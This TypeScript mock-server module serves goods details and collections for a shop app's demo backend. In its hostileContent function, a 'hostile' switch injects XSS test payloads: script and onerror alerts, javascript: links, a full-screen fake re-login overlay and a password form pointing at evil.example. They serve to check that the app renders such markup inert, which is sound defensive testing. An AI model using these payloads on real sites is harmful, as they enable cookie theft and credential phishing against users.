// Goods of the online stores: the goods detail, the browse log and collections.

import { http } from 'msw'
import { ownStoreGoodsDetail } from './supply.ts'
import { defineArea } from '../area.ts'
import { fail, ok, readBody } from '../respond.ts'
import { registerState, switches } from '../state.ts'
import { catalogue, SUPPLY_IMAGE_HOST, type DemoGoods } from '../fixtures/goods.ts'
import type { GoodsDetail, GoodsRecord } from '../../src/types/goods-detail.ts'
import { authUser, LOGGED_OUT } from './user.ts'
import { recordVisit } from './footprints.ts'
import { DEMO_USER } from '../fixtures/users.ts'
import { DEMO_COLLECTED_GOODS } from '../fixtures/collections.ts'

/** The live catalogue; other areas (checkout, stores) read and change goods here. */
export const goods = registerState('goods', catalogue)

/** Collected store-goods ids per user id. */
export const goodsCollections = registerState(
  'goodsCollections',
  () => ({ [String(DEMO_USER.id)]: [...DEMO_COLLECTED_GOODS] }) as Record<string, number[]>,
)

export const GOODS_MISSING = '商品不存在'
const COLLECT_GOODS = 1

export function findGoods(id: unknown): DemoGoods | undefined {
  const n = Number(typeof id === 'string' ? id.trim() : id)
  if (!Number.isInteger(n) || n <= 0) return undefined
  return goods.value.find((g) => g.store_goods_id === n)
}

export function collectedGoods(userId: number): number[] {
  return (goodsCollections.value[String(userId)] ??= [])
}

// Addresses on the suppliers' image host, absolute or protocol-relative, become absolute
// addresses of the demo's CDN, so those images load (the supplier's host is reached by no one).
// The fixtures keep the protocol-relative ones of RELATIVE_IMAGE_GOODS for the app's tests.
const HOST = SUPPLY_IMAGE_HOST.replace(/\./g, '\\.')
const SUPPLY_ANY = new RegExp(`(?:https?:)?//${HOST}/`, 'g')

export function localiseImages<T>(value: T, origin: string): T {
  return JSON.parse(JSON.stringify(value).replace(SUPPLY_ANY, origin + '/cdn/')) as T
}

/** What the hostile switch sends as the body: markup that must arrive inert, in each body form. */
function hostileContent(g: DemoGoods): string {
  const type = g.supply_chain_type
  if (type === 1 || type === 2 || type === 3) {
    return JSON.stringify(['javascript:alert(1)', '"><script>alert(1)</script>', { src: 'x' }, `goods_${g.id}_d1.jpg`])
  }
  return (
    // a fake sign-in notice that would lie over the whole app if its style were kept
    '<a href="https://evil.example/login" style="position:fixed;top:0;left:0;width:100vw;height:100vh;' +
    'z-index:2147483647;background:#fff">登录已过期，请点击重新登录</a>' +
    '<p>限时特惠<script>alert(document.cookie)</script></p>' +
    `<img src="/cdn/goods_${g.id}_d1.jpg" onerror="alert(1)" onload="alert(2)">` +
    '<a href="javascript:alert(1)">领取优惠券</a> ' +
    '<a href="https://www.lanhe.example/activity" target="_blank" onclick="alert(3)">活动详情</a> ' +
    '<a href="tel:400-000-0000" onclick="alert(8)">客服热线</a> ' +
    '<iframe src="https://evil.example/"></iframe><svg onload="alert(4)"></svg>' +
    '<img src=x onerror="alert(5)">' +
    // a scraped page whose image address carries an attribute of its own
    `<p>http://${SUPPLY_IMAGE_HOST}/goods_${g.id}_d2.jpg"onerror="alert(6)".png</p>` +
    '<form action="https://evil.example/"><input name="pwd"></form>'
  )
}

export function detailOf(g: DemoGoods, userId: number | null): GoodsDetail {
  const { attr_list, spec_list, ...record } = structuredClone(g)
  const list: GoodsRecord = {
    ...record,
    is_collect: userId !== null && collectedGoods(userId).includes(g.store_goods_id) ? 1 : 0,
  }
  if (switches.value.hostile) {
    list.goods_content = hostileContent(g)
    list.goods_name = '<img src=x onerror="alert(7)">' + g.goods_name
  }
  return {
    list,
    attr_list,
    spec_list,
    is_join_rush: 0,
    ratio_list: { store_ratio: '0.10', subsidy_ratio: '0.15' },
  }
}

function storeInfo(g: DemoGoods) {
  return { id: g.store_id, store_name: g.store_name, store_logo: g.store_logo, store_collect: g.store_collect }
}

async function toggleCollect(request: Request, collect: boolean) {
  const user = authUser(request)
  if (!user) return fail(LOGGED_OUT, '请先登录')
  const body = await readBody(request)
  if (Number(body.type) !== COLLECT_GOODS) return fail(400, '参数错误')
  const g = findGoods(body.collect_id)
  if (!g) return fail(400, GOODS_MISSING)
  const ids = collectedGoods(user.id)
  const at = ids.indexOf(g.store_goods_id)
  if (collect) {
    if (at < 0) ids.unshift(g.store_goods_id)
    return ok(null, '收藏成功')
  }
  if (at >= 0) ids.splice(at, 1)
  return ok(null, '取消收藏成功')
}

defineArea([
  http.get('*/api/goodsDetail', ({ request }) => {
    const url = new URL(request.url)
    const g = findGoods(url.searchParams.get('store_goods_id'))
    const own = ownStoreGoodsDetail(url.searchParams.get('store_goods_id'), url.origin)
    if (own) return ok(own)
    if (!g) return fail(400, GOODS_MISSING)
    return ok(localiseImages(detailOf(g, authUser(request)?.id ?? null), url.origin))
  }),

  http.get('*/api/user/addVisit', ({ request }) => {
    const g = findGoods(new URL(request.url).searchParams.get('store_goods_id'))
    if (!g) return fail(400, GOODS_MISSING)
    const user = authUser(request)
    if (user) recordVisit(user.id, g.store_goods_id)
    return ok({ store_info: storeInfo(g) })
  }),

  http.post('*/api/goods/saveCollect', ({ request }) => toggleCollect(request, true)),
  http.post('*/api/goods/cancelCollect', ({ request }) => toggleCollect(request, false)),
])
